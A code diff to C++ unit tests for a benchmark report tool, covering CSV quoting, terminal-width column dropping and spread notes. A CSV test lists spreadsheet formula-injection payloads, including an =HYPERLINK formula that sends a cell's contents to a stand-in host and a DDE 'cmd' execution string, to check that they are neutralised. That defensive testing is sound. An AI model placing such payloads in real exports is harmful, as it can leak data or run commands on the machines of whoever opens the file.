@@ -7,6 +7,7 @@
 
 #include "history/history_name.hpp"
 #include "history/result_lines.hpp"
+#include "report/display_width.hpp"
 #include "report/environment_name.hpp"
 #include "report/report_text.hpp"
 #include "report/summary.hpp"
@@ -139,13 +140,27 @@ TEST(ReportTest, CsvQuotesWhatNeedsIt) {
             "Plain,1,2,300.0000,300.0000,300.0000,0,0.5,,\r\n");
 }
 
-TEST(ReportTest, MarkdownEscapesTheCellBreakers) {
-  const std::vector<environment_row> rows = {row_named("a|b *c* <d>", "600.0000", 1)};
-  EXPECT_EQ(markdown_report(rows),
-            "**Single runs**\n\n"
-            "| environment | runs | best | median | last | spread | relative |\n"
-            "|---|---:|---:|---:|---:|---:|---:|\n"
-            "| a\\|b \\*c\\* \\<d\\> | 2 | 600.0000 | 600.0000 | 600.0000 | 0.00% | 1.000 |\n");
+// A name that a spreadsheet would take for a formula starts with a quote
+// mark in the CSV, where it is text; a value is a number even below zero.
+TEST(ReportTest, CsvNamesAreNeverFormulas) {
+  struct row {
+    const char* name;
+    const char* cell;
+  };
+  const row rows[] = {
+      {"=HYPERLINK(\"http://x/?\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\""},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)", "'@SUM(1+1)"},
+      {"-2+3", "'-2+3"},
+      {"'quoted", "'quoted"},
+      {"a=b-c", "a=b-c"},
+      {" =1", " =1"},
+  };
+  for (const row& r : rows) {
+    const std::string csv = csv_report({row_named(r.name, "-5.000000", 1)});
+    EXPECT_EQ(csv.substr(csv.find("\r\n") + 2), std::string(r.cell) + ",1,2,-5.000000,-5.000000,-5.000000,0,1,,\r\n");
+    EXPECT_EQ(csv_fields(row_named(r.name, "1.000000", 1)).front(), r.name) << "the page's table shows the name";
+  }
 }
 
 TEST(ReportTest, SvgNamesStayText) {
@@ -228,7 +243,7 @@ TEST(ReportTest, TheNameColumnIsAsWideAsTheLongestNameUpTo50) {
     SCOPED_TRACE(r.names[0]);
     std::vector<environment_row> shown_rows;
     for (std::size_t i = 0; i < r.names.size(); ++i) shown_rows.push_back(row_named(r.names[i], i ? "300.0000" : "600.0000", i ? 0.5 : 1.0));
-    const std::string table = report_table(shown_rows, 80);
+    const std::string table = report_table(shown_rows, 105);  // room for every column
     std::vector<std::string> lines;
     for (std::size_t at = 0, end; (end = table.find('\n', at)) != std::string::npos; at = end + 1) lines.push_back(table.substr(at, end - at));
     ASSERT_EQ(lines.size(), 4u) << table;
@@ -239,8 +254,8 @@ TEST(ReportTest, TheNameColumnIsAsWideAsTheLongestNameUpTo50) {
       ASSERT_NE(runs, std::string::npos) << line;
       EXPECT_EQ(columns_of(line.substr(0, runs)), r.column) << line;
     }
-    // 80 columns leave a bar of 80 − (column + 54) − 3 columns, where that is any.
-    const int bar = 80 - static_cast<int>(r.column) - 54 - 3;
+    // 105 columns leave a bar of 105 − (column + 54) − 3 columns, where that is any.
+    const int bar = 105 - static_cast<int>(r.column) - 54 - 3;
     if (bar > 0) {
       EXPECT_TRUE(lines[2].ends_with("  " + relative_bar(1.0, bar))) << lines[2];
     } else {
@@ -274,6 +289,46 @@ TEST(ReportTest, TwoKindsInTheTable) {
   EXPECT_NE(shown.find("1.000  " + relative_bar(1.0, 120 - 73 - 3) + "\n"), std::string::npos) << shown;
   EXPECT_NE(shown.find("1.000  86058.07       \u00D714.90  " + relative_bar(1.0, 120 - 96 - 3) + "\n"), std::string::npos)
       << shown;
+}
+
+// A section wider than the terminal leaves out the last value, then the
+// median, then the spread, until it fits with a column to spare; what is
+// left keeps its place and its bar.
+TEST(ReportTest, EachSectionFitsTheTerminal) {
+  const auto lines_of = [](const std::string& text) {
+    std::vector<std::string> out;
+    for (std::size_t at = 0, end; (end = text.find('\n', at)) != std::string::npos; at = end + 1)
+      out.push_back(text.substr(at, end - at));
+    return out;
+  };
+  struct row {
+    int columns;
+    const char* rate_heading;
+  };
+  const row rows[] = {
+      {120, "environment          runs      best    median      last  spread  relative  per copy  vs one copy"},
+      {97, "environment          runs      best    median      last  spread  relative  per copy  vs one copy"},
+      {96, "environment          runs      best    median  spread  relative  per copy  vs one copy"},
+      {80, "environment          runs      best  spread  relative  per copy  vs one copy"},
+      {76, "environment          runs      best  relative  per copy  vs one copy"},
+      {40, "environment          runs      best  relative  per copy  vs one copy"},
+  };
+  for (const row& r : rows) {
+    SCOPED_TRACE(r.columns);
+    const std::vector<std::string> lines = lines_of(report_table(two_kinds(), r.columns));
+    ASSERT_EQ(lines.size(), 10u);
+    // The single section, 73 columns, fits from 74.
+    EXPECT_EQ(lines[1], r.columns > 73 ? "environment          runs      best    median      last  spread  relative"
+                                       : "environment          runs      best  relative");
+    EXPECT_EQ(lines[6], r.rate_heading);
+    const std::size_t shown = display_width(lines[6]);
+    if (shown < static_cast<std::size_t>(r.columns)) {
+      for (const std::string& line : lines) EXPECT_LT(display_width(line), static_cast<std::size_t>(r.columns)) << line;
+    }
+    EXPECT_TRUE(lines[7].starts_with("Desk PC [15 copies]     1  1290871.  ")) << lines[7];
+    EXPECT_NE(lines[7].find("1.000  86058.07       \u00D714.90"), std::string::npos) << lines[7];
+  }
+  EXPECT_NE(report_table(two_kinds(), 0).find("  per copy  vs one copy\n"), std::string::npos) << "a pipe gets them all";
 }
 
 TEST(ReportTest, TwoKindsInCsvAndMarkdown) {
@@ -407,15 +462,14 @@ TEST(ReportTest, TheSpreadNotesNameCloseNeighbours) {
     for (const char* v : r.b) history += line("B", v);
     const std::vector<environment_row> section = rows_of({history});
     ASSERT_EQ(section.front().name, "A");
-    const std::vector<std::string> notes = spread_notes(section);
-    EXPECT_EQ(notes, r.noted ? std::vector<std::string>{"A and B differ by less than their spread."}
-                             : std::vector<std::string>{})
-        << r.a[0] << " against " << r.b[0];
+    const std::string table = report_table(section, 0);
+    EXPECT_EQ(table.ends_with("\nA and B differ by less than their spread.\n"), r.noted) << table;
+    EXPECT_EQ(table.find("differ"), table.rfind("differ")) << "one note at most";
   }
   // Only neighbours: A and C are close, but B stands between them.
   const auto three = rows_of({line("A", "100.0000") + line("A", "80.00000") + line("B", "90.00000") + line("C", "85.00000")});
-  EXPECT_EQ(spread_notes(three), std::vector<std::string>{"A and B differ by less than their spread."});
   const std::string table = report_table(three, 0);
+  EXPECT_EQ(table.find("differ"), table.rfind("differ")) << table;
   EXPECT_TRUE(table.ends_with("C               1  85.00000  85.00000  85.00000   0.00%     0.850\n"
                               "A and B differ by less than their spread.\n"))
       << table;
